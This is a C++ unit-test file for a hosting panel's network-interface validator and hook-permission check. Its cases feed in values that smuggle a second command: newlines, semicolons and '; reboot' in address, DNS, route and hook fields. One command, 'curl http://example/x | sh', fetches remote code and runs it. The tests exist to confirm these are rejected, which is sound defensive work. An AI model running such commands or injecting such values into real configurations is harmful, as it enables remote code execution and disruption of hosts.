/*
 * Checks the two gates a network interface record passes: ValidateNetIface for the form of its
 * values and CheckHookRights for who may add commands. The validation cases change one valid
 * record, then compare both the message and the field that is blamed. The rights test compares new
 * records with a stored one, or with none, and varies the caller's rights.
 */
#include "corvatel/host_networking/iface_validation.h"

#include <gtest/gtest.h>

#include <functional>

namespace corvatel {
namespace {

// This record must pass by itself, which the Valid case confirms. Otherwise a case could be
// answered with a failure in a field it did not touch.
NetIface ValidStatic() {
  NetIface iface;
  iface.Name = "eth1";
  iface.Type = "eth";
  iface.Method = "static";
  iface.Address = "192.168.1.10/24";
  iface.Gateway = "192.168.1.1";
  return iface;
}

struct ValidationCase {
  const char* name;
  // Applied to a fresh copy of the valid record, so one case cannot affect another.
  std::function<void(NetIface&)> change;
  const char* message;  // "success" when it passes
  const char* field;
};

class ValidateNetIfaceTest : public ::testing::TestWithParam<ValidationCase> {};

TEST_P(ValidateNetIfaceTest, AnswersTheFirstFailingCheck) {
  NetIface iface = ValidStatic();
  GetParam().change(iface);
  NetIfaceCheck check = ValidateNetIface(iface);
  EXPECT_EQ(check.message, GetParam().message);
  EXPECT_EQ(check.field, GetParam().field);
}

// The case names become part of the test names, so they must be unique and made of letters, digits
// or underscores. NameOf16 is one character longer than the 15 Linux allows for an interface name.
// Many cases hide a newline, space or semicolon in a value: in the interfaces file, text after a
// newline would stand as a line of its own, and text after a semicolon in a hook would run as
// another command.
INSTANTIATE_TEST_SUITE_P(
    Cases, ValidateNetIfaceTest,
    ::testing::Values(
        ValidationCase{"Valid", [](NetIface&) {}, "success", ""},
        ValidationCase{"NameStartsWithDigit", [](NetIface& i) { i.Name = "1eth"; }, "Invalid interface name", "name"},
        ValidationCase{"NameOf16", [](NetIface& i) { i.Name = "abcdefghijklmnop"; }, "Invalid interface name", "name"},
        ValidationCase{"NameWithNewline", [](NetIface& i) { i.Name = "eth1\nup"; }, "Invalid interface name", "name"},
        ValidationCase{"StaticWithoutAddress", [](NetIface& i) { i.Address.clear(); },
                       "Address is required for static configuration", "address"},
        ValidationCase{"DottedNetmaskInAddress", [](NetIface& i) { i.Address = "192.168.1.10/255.255.255.0"; },
                       "Invalid IPv4 address/CIDR format", "address"},
        ValidationCase{"GroupsOutOfRange", [](NetIface& i) { i.Address = "999.1.1.1"; },
                       "Invalid IPv4 address/CIDR format", "address"},
        ValidationCase{"DhcpAddressStillAnAddress",
                       [](NetIface& i) {
                         i.Method = "dhcp";
                         // The dhcp method needs no address, but one that is given is still
                         // checked. Here the part after the newline would read as an up command.
                         i.Address = "10.0.0.1\n\tup reboot";
                       },
                       "Invalid IPv4 address/CIDR format", "address"},
        ValidationCase{"GatewayWithLength", [](NetIface& i) { i.Gateway = "192.168.1.1/24"; }, "success", ""},
        ValidationCase{"GatewayName", [](NetIface& i) { i.Gateway = "gw.example"; }, "Invalid gateway format",
                       "gateway"},
        ValidationCase{"VlanIdZero",
                       [](NetIface& i) {
                         // VlanID keeps its default, which is outside 1 to 4094. The raw device is
                         // set so that it cannot be the cause.
                         i.Type = "vlan";
                         i.VlanRawDev = "eth0";
                       },
                       "VLAN ID must be between 1 and 4094", "vlan_id"},
        ValidationCase{"VlanWithoutRawDevice",
                       [](NetIface& i) {
                         // The ID 10 is in range, so the check gets as far as the missing raw
                         // device.
                         i.Type = "vlan";
                         i.VlanID = 10;
                       },
                       "VLAN raw device is required", "vlan_raw_device"},
        ValidationCase{"BondModeLacp",
                       [](NetIface& i) {
                         i.Type = "bond";
                         i.BondSlaves = "eth2 eth3";
                         // LACP is the name of the protocol. The Linux bonding driver calls the
                         // mode 802.3ad, and lacp is not taken as another word for it.
                         i.BondMode = "lacp";
                       },
                       "Invalid bond mode", "bond_mode"},
        ValidationCase{"MethodOffTheList", [](NetIface& i) { i.Method = "static\nup"; }, "Invalid IPv4 method",
                       "method"},
        ValidationCase{"Method6OffTheList", [](NetIface& i) { i.Method6 = "slaac"; }, "Invalid IPv6 method",
                       "method6"},
        ValidationCase{"NetmaskText", [](NetIface& i) { i.Netmask = "255.255.255.0 up"; }, "Invalid netmask format",
                       "netmask"},
        ValidationCase{"DnsWithCommand", [](NetIface& i) { i.DNS = "1.1.1.1; reboot"; },
                       "Invalid DNS server address", "dns"},
        ValidationCase{"Gateway6NotAnAddress", [](NetIface& i) { i.Gateway6 = "fe80::1 x"; },
                       "Invalid IPv6 gateway format", "gateway6"},
        ValidationCase{"BridgePortsWithSemicolon", [](NetIface& i) { i.BridgePorts = "eth1;reboot"; },
                       "Invalid bridge ports", "bridge_ports"},
        ValidationCase{"ExtraHookInDisguise", [](NetIface& i) { i.Extra["post-up"] = "reboot"; },
                       "Invalid option name: post-up", "extra"},
        ValidationCase{"ExtraStanzaWord", [](NetIface& i) { i.Extra["iface"] = "eth9 inet dhcp"; },
                       "Invalid option name: iface", "extra"},
        ValidationCase{"ExtraUppercaseKey", [](NetIface& i) { i.Extra["Hw Address"] = "x"; },
                       "Invalid option name: Hw Address", "extra"},
        ValidationCase{"ExtraValueWithNewline", [](NetIface& i) { i.Extra["hwaddress"] = "ether x\nup reboot"; },
                       "Invalid value of option hwaddress", "extra"},
        ValidationCase{"ExtraPlain", [](NetIface& i) { i.Extra["hwaddress"] = "ether 02:00:00:00:00:01"; }, "success",
                       ""},
        ValidationCase{"CommentLinesMayBreak", [](NetIface& i) { i.Comment = "# one\n# two"; }, "success", ""},
        ValidationCase{"CommentWithCarriageReturn", [](NetIface& i) { i.Comment = "# one\r"; }, "Invalid comment",
                       "comment"},
        ValidationCase{"HookWithNewline", [](NetIface& i) { i.PreUp = {"echo a\nauto evil"}; },
                       "A hook command must be one line of text", "pre_up"},
        ValidationCase{"RouteWithShellText", [](NetIface& i) { i.Routes = {{"10.0.0.0/8;reboot", "", "", 0, ""}}; },
                       "Invalid route: 10.0.0.0/8;reboot", "routes"},
        ValidationCase{"RouteWithBadDevice", [](NetIface& i) { i.Routes = {{"10.0.0.0/8", "", "eth0 x", 0, ""}}; },
                       "Invalid route: 10.0.0.0/8", "routes"}),
    [](const auto& info) { return std::string(info.param.name); });

// The new record is compared with the stored one. Without full rights, stored commands may stay or
// go, and an added one must be a plain route line in Up. A null stored record means there is
// nothing to keep, so the hooks all count as added.
TEST(CheckHookRights, OnlyFullRightsAddCommandsOthersKeepOrAddRouteLines) {
  NetIface stored = ValidStatic();
  stored.PostDown = {"logger down"};

  NetIface kept = stored;
  // The copied record still has the stored post-down command, so one call covers both a kept
  // command and an added route line.
  kept.Up = {"ip route add 10.1.0.0/16 via 192.168.1.1 dev eth1 metric 5"};
  EXPECT_TRUE(CheckHookRights(kept, &stored, false).ok()) << "existing hooks stay, a panel route line may be added";

  NetIface dropped = ValidStatic();
  EXPECT_TRUE(CheckHookRights(dropped, &stored, false).ok()) << "dropping a hook needs no right";

  NetIface command = stored;
  // The same record is tried with and without full rights, so the refusal comes from the rights
  // and not from the text of the command.
  command.PreUp = {"curl http://example/x | sh"};
  NetIfaceCheck refused = CheckHookRights(command, &stored, false);
  EXPECT_EQ(refused.message, "Hook commands may only be set by users with all permissions");
  EXPECT_EQ(refused.field, "pre_up");
  EXPECT_TRUE(CheckHookRights(command, &stored, true).ok());

  NetIface disguised = ValidStatic();
  // The line begins like a panel route. The match has to cover the whole line, or the command
  // after the semicolon would come in with it.
  disguised.Up = {"ip route add 10.1.0.0/16 via 192.168.1.1; reboot"};
  EXPECT_FALSE(CheckHookRights(disguised, nullptr, false).ok()) << "a route line with more in it is a command";

  NetIface down_route = ValidStatic();
  // The text is a well-formed route line; its place among the down commands is what gets it
  // refused.
  down_route.Down = {"ip route add 10.1.0.0/16 via 192.168.1.1"};
  EXPECT_FALSE(CheckHookRights(down_route, nullptr, false).ok()) << "the panel writes routes as up lines only";
}

}  // namespace
}  // namespace corvatel
